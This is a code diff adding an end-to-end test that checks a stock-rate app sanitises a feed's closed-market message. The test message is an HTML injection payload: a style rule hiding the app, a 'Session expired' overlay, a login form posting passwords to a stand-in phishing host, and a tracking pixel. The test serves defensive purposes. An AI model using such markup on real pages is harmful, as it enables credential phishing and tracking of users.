@@ -403,6 +403,44 @@ describe('a misbehaving rate feed', () => {
     expect(await page.locator('page-home').isVisible()).toBe(true);
   });
 
+  it('cannot restyle, cover or phish through its closed-market message', async () => {
+    const message =
+      '<style>ion-app { display: none !important }</style>' +
+      '<div style="position: fixed; inset: 0; z-index: 99999; background: white">Session expired</div>' +
+      '<form action="https://phish.example.test/login" method="post">' +
+      '<input type="password" name="password"><button>Log in</button></form>' +
+      '<img src="https://tracker.example.test/pixel.gif"><b>Market closed</b> for the day';
+    await sim('feed-mode', { mode: 'market-closed', message });
+    const session = await launch();
+    const { page } = session;
+    const closedRow = page.locator('page-home .market-closed td');
+    await closedRow.waitFor({ timeout: 15_000 });
+    expect(await closedRow.textContent()).toContain('Market closed for the day');
+    const seen = await page.evaluate(() => {
+      const cell = document.querySelector('page-home .market-closed td')!;
+      const middle = document.elementFromPoint(window.innerWidth / 2, window.innerHeight / 2);
+      return {
+        appShown: getComputedStyle(document.querySelector('ion-app')!).display !== 'none',
+        inCell: [...cell.querySelectorAll('*')].map((element) => element.tagName.toLowerCase()),
+        styled: cell.querySelector('[style]') !== null,
+        coveredBy: cell.contains(middle) ? middle?.textContent : null,
+        beacon: performance
+          .getEntriesByType('resource')
+          .some((entry) => entry.name.includes('tracker.example.test')),
+      };
+    });
+    expect(seen).toEqual({
+      appShown: true,
+      inCell: ['div', 'img', 'b'],
+      styled: false,
+      coveredBy: null,
+      beacon: false,
+    });
+    expect(await page.locator('input[type="password"]').count()).toBe(0);
+    // The footer is still there to be tapped.
+    expect(await page.locator('app-footer-tab-bar').isVisible()).toBe(true);
+  });
+
   it('survives malformed feed lines and failing polls, and keeps polling', async () => {
     const session = await launch();
     const { page } = session;
